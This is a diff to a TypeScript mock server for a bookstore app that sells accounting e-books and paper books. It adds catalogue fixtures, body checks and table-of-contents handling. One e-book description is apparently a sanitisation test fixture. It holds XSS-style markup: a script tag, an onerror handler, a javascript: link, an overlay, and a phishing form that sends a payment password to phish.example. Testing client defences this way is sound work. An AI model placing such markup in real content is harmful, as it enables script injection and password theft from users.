@@ -84,30 +84,54 @@ export function catalogue(): Book[] {
   });
   // The paper book the demo learner has in the cart keeps the name the cart shows.
   books[0] = { ...books[0], bookName: '企业会计准则讲解（2026版）', realPrice: 68, classType: 'xx00322' };
-  const ebook = (code: string, name: string, price: number, isElectronics: number, electronicsPrice: string): Book => ({
+  // One book for each road of the detail's purchase decision (besides the paper books above).
+  const ebook = (code: string, name: string, price: number, isElectronics: number, ebookSell: number, electronicsPrice?: string, desc?: string): Book => ({
     bookCode: code,
     bookName: name,
     author: '本书编写组',
     realPrice: price,
-    bookLogoUrl: `/book/cover-${code === 'BK2002' ? 3 : 5}.png`,
+    bookLogoUrl: `/book/cover-${(Number(code.slice(-1)) % 8) + 1}.png`,
     classType: '1000012',
-    sales: 900,
+    sales: 900 - Number(code.slice(-1)),
     crtTime: '2026-11-30',
     isElectronics,
-    ebookSell: 1,
-    electronicsPrice,
-    desc: `<p>${name}，可在“我的电子书”中随时阅读。</p>`,
+    ebookSell,
+    ...(electronicsPrice === undefined ? {} : { electronicsPrice }),
+    desc: desc ?? `<p>${name}，可在“我的电子书”中随时阅读。</p>`,
   });
   books.push(
-    ebook('BK2001', '管理会计应用指引（电子书）', 29.9, 2, '29.9'),
-    ebook('BK2002', '会计基础知识入门（电子书）', 0, 2, '0'),
-    ebook('BK2003', '小企业会计准则实务', 45, 1, '19.9'),
+    // E-book only, priced; its description holds what must never act in the client.
+    ebook(
+      'BK2001',
+      '管理会计应用指引（电子书）',
+      29.9,
+      2,
+      1,
+      '29.9',
+      '<style>.title-bar{display:none}</style><p>管理会计应用指引，可在“我的电子书”中随时阅读。</p>' +
+        '<script>window.__descScript = 1</script><img src="x" onerror="window.__descScript = 2">' +
+        '<form action="https://phish.example/"><input type="password" placeholder="请输入支付密码"><button>确认</button></form>' +
+        '<div class="adm-mask" data-testid="desc-cover"></div>' +
+        '<p><a href="https://www.example.com/guide">查看出版社介绍</a> <a href="javascript:window.__descScript=3">试读</a></p>',
+    ),
+    // E-book only, free.
+    ebook('BK2002', '会计基础知识入门（电子书）', 0, 2, 1, '0'),
+    // Both forms, the e-book priced.
+    ebook('BK2003', '小企业会计准则实务', 45, 1, 1, '19.9'),
+    // Both forms, the e-book free.
+    ebook('BK2004', '财务会计基础（纸电同售）', 39, 1, 1, '0'),
+    // Both forms, without an e-book price: sold as a paper book.
+    ebook('BK2005', '会计职业道德读本', 59, 1, 1),
+    // E-book only, not on sale: sold as a paper book.
+    ebook('BK2006', '政府会计制度解读', 48, 2, 0, '12'),
   );
   return books;
 }
 
 interface EBookText {
   chapters: Array<{ title: string; pages: Array<Array<string | { img: string }>> }>;
+  /** Chapters the table of contents lists past the last page (the server's catalogue can run ahead of its pages). */
+  extraChapters?: Array<{ title: string; pageNumber: number }>;
 }
 
 export interface Note {
@@ -122,11 +146,11 @@ export function bookSlice(state: StandInState) {
   return state.area('bookStore', () => ({
     books: catalogue(),
     ebooks: fixture<Record<string, EBookText>>('ebooks.json'),
-    /** E-books owned, by customer code. */
-    owned: new Map<string, string[]>([['C10001', ['BK2003']]]),
+    /** E-books owned, by customer code (BK2999 was taken off the shelf: it lists without its model). */
+    owned: new Map<string, string[]>([['C10001', ['BK2003', 'BK2999']]]),
     /** The page each customer read last in each e-book (`cusCde|bookCode`). */
     lastPage: new Map<string, number>(),
-    notes: [] as Note[],
+    notes: [{ cusCde: 'C10001', bookCode: 'BK2003', chapterid: 'BK2003-2-1', pageNumber: 2, notetext: '复习时重点看这一段' }] as Note[],
   }));
 }
 
@@ -154,6 +178,9 @@ const listRecord = (b: Book) => ({
 });
 
 const MEDIA = join(FIXTURE_DIR, 'media', 'book');
+
+/** A POST that carries a body where the endpoint takes its values from the query alone. */
+const bodySent = (c: Context) => Number(c.req.header('content-length') ?? 0) > 0 || c.req.header('transfer-encoding') !== undefined;
 const WHOLE = /^\d+$/;
 
 export const bookStoreArea: Area = {
@@ -177,6 +204,7 @@ export const bookStoreArea: Area = {
     });
 
     app.post('/appBookIndex', (c) => {
+      if (bodySent(c)) return badRequest(c, 'body');
       const books = slice().books;
       const top = (cmp: (a: Book, b: Book) => number) => [...books].sort(cmp).slice(0, 12).map(listRecord);
       return c.json({
@@ -277,19 +305,22 @@ export const bookStoreArea: Area = {
     });
 
     app.post('/miniQueryCustomerBook', (c) => {
+      if (bodySent(c)) return badRequest(c, 'body');
       const cusCde = customerOf(c);
       if (!cusCde) return c.json({ msg: '请先登录' });
       const s = slice();
-      const book = (s.owned.get(cusCde) ?? []).flatMap((code) => {
+      const book = (s.owned.get(cusCde) ?? []).map((code) => {
         const b = find(code);
         const text = s.ebooks[code];
-        if (!b || !text) return [];
-        return [{ bookCode: code, bookName: b.bookName, bookModel: { bookLogoUrl: b.bookLogoUrl.replace(/^\//, ''), eBookTotalPage: pagesOf(text).length } }];
+        // A book no longer in the catalogue comes without its model.
+        if (!b || !text) return { bookCode: code, bookName: '已下架的电子书' };
+        return { bookCode: code, bookName: b.bookName, bookModel: { bookLogoUrl: b.bookLogoUrl.replace(/^\//, ''), eBookTotalPage: pagesOf(text).length } };
       });
       return c.json({ book });
     });
 
     app.post('/miniQueryCustomerBookContent', (c) => {
+      if (bodySent(c)) return badRequest(c, 'body');
       const cusCde = customerOf(c);
       if (!cusCde) return c.json({ msg: '请先登录' });
       const q = c.req.query();
@@ -311,7 +342,10 @@ export const bookStoreArea: Area = {
           ? { ...base, chapterType: 1, chapterContent: item }
           : { ...base, chapterType: 2, imgUrl: item.img, chapterContent: null };
       });
-      const eclList = pages.flatMap((p, i) => (p.chapterStart ? [{ catalogueContent: p.chapterStart, pageNumber: i + 1 }] : []));
+      const eclList = [
+        ...pages.flatMap((p, i) => (p.chapterStart ? [{ catalogueContent: p.chapterStart, pageNumber: i + 1 }] : [])),
+        ...(s.ebooks[q.bookCde].extraChapters ?? []).map((ch) => ({ catalogueContent: ch.title, pageNumber: ch.pageNumber })),
+      ];
       const notePages = [...new Set(notes.map((n) => n.pageNumber))].sort((a, b) => a - b);
       return c.json({
         ebookList,
@@ -322,6 +356,7 @@ export const bookStoreArea: Area = {
     });
 
     app.post('/miniAjaxEbookNote', (c) => {
+      if (bodySent(c)) return badRequest(c, 'body');
       const cusCde = customerOf(c);
       if (!cusCde) return c.json({ msg: '请先登录' });
       const q = c.req.query();
